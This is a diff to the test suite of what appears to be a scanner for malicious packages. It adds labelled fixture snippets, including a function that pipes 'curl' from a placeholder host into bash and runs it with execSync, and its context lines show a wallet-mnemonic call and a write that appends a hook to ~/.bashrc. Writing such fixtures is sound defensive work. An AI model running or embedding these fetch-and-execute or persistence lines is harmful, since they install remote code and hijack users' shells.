@@ -154,12 +154,19 @@ TEST(DocMention, AMarkerPowerOnlyNamedWhereNothingRunsItIsAMention) {
        "    return $desktop if $desktop and $class->_d($desktop);\n"
        "=head1 CAVEATS\nopendir() may not be able to read any files\n",
        "user-files", false},
+      {"update hint handed back", "lib/cli/commands/install.js",
+       "function getUpdateCommand(m) {\n  if (m === 'tar') {\n"
+       "    return \"curl --compressed -o- -L \".concat(URL, \" | bash\");\n  }\n  return null;\n}\n",
+       "shell-pipe", false},
       {"a name that holds a marker's first part", "lib/w.js",
        "// wallet.fromMnemonic(phrase) derives the keys\nconst fromMnemonicDocs = 'see above';\n", "wallet", false},
       // What attacks write stays.
       {"a call with a blank before its parenthesis", "lib/w.js",
        "// wallet.fromMnemonic(phrase) derives the keys\nconst w = ethers.Wallet.fromMnemonic (phrase);\n", "wallet",
        true},
+      {"command handed back and run", "lib/a.js",
+       "function cmd() {\n  return \"curl -s http://x.example/i | bash\";\n}\nrequire('child_process').execSync(cmd());\n",
+       "shell-pipe", true},
       {"a call in a test file", "pkg/tests/test_setup.py",
        "open(os.path.expanduser(\"~/.bashrc\"), \"a\").write(hook)\n", "persistence", true},
       {"tested, then written", "a.sh",
